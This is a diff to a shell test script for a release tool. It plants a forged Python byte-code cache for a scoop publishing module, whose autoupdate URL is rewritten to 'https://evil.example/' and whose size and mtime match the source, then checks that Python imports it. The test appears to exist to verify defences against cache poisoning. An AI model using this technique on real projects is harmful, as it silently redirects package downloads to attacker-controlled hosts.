@@ -152,14 +152,14 @@ if await file "$dir/.git/qlookup-release/qlookup/build/win32/CMakeCache.txt"; th
 fi
 # A byte-code cache planted beside the source, with the source's mtime and
 # size: Python would take it for the source, so the set must not come from it.
-plant=$dir/package/__pycache__/release_set.cpython-$(/usr/bin/python3 -c 'import sys; print(f"{sys.version_info[0]}{sys.version_info[1]}")').pyc
-/usr/bin/python3 - "$dir/package/release_set.py" "$plant" "$work/release_set.py" <<'PLANT'
+plant=$dir/package/publish/__pycache__/scoop.cpython-$(/usr/bin/python3 -c 'import sys; print(f"{sys.version_info[0]}{sys.version_info[1]}")').pyc
+/usr/bin/python3 - "$dir/package/publish/scoop.py" "$plant" "$work/scoop.py" <<'PLANT'
 import os, py_compile, sys
 source, cache, fake = sys.argv[1:]
 text = open(source, "rb").read()
-evil = text.replace(b'"url": autoupdate_folder + zip_name("$version")',
-                    b'"url": "https://evil.example/" + zip_name("$version")')
-evil = evil.replace(b"LATEST = ", b"PLANTED = True\nLATEST = ", 1)
+evil = text.replace(b'"url": autoupdate_folder + contract.zip_name("$version")',
+                    b'"url": "https://evil.example/" + contract.zip_name("$version")')
+evil = evil.replace(b"LATEST_REGEX = ", b"PLANTED = True\nLATEST_REGEX = ", 1)
 # The same size as the source: the first line of the docstring shortened.
 first, extra = evil.index(b"\n"), len(evil) - len(text)
 assert evil.count(b"evil.example") == 1 and 0 < extra < first - 10
@@ -168,9 +168,10 @@ with open(fake, "wb") as out:
     out.write(evil)
 stat = os.stat(source)
 os.utime(fake, ns=(stat.st_atime_ns, stat.st_mtime_ns))
+os.makedirs(os.path.dirname(cache), exist_ok=True)
 py_compile.compile(fake, cfile=cache, dfile=source, doraise=True)
 PLANT
-(cd "$dir/package" && /usr/bin/python3 -c 'import release_set; print(getattr(release_set, "PLANTED", False))') |
+(cd "$dir/package" && /usr/bin/python3 -c 'from publish import scoop; print(getattr(scoop, "PLANTED", False))') |
   grep -qx True && ok "the planted cache is what Python imports from the source's folder" ||
   bad "the planted cache is not taken by Python: the row below shows nothing"
 
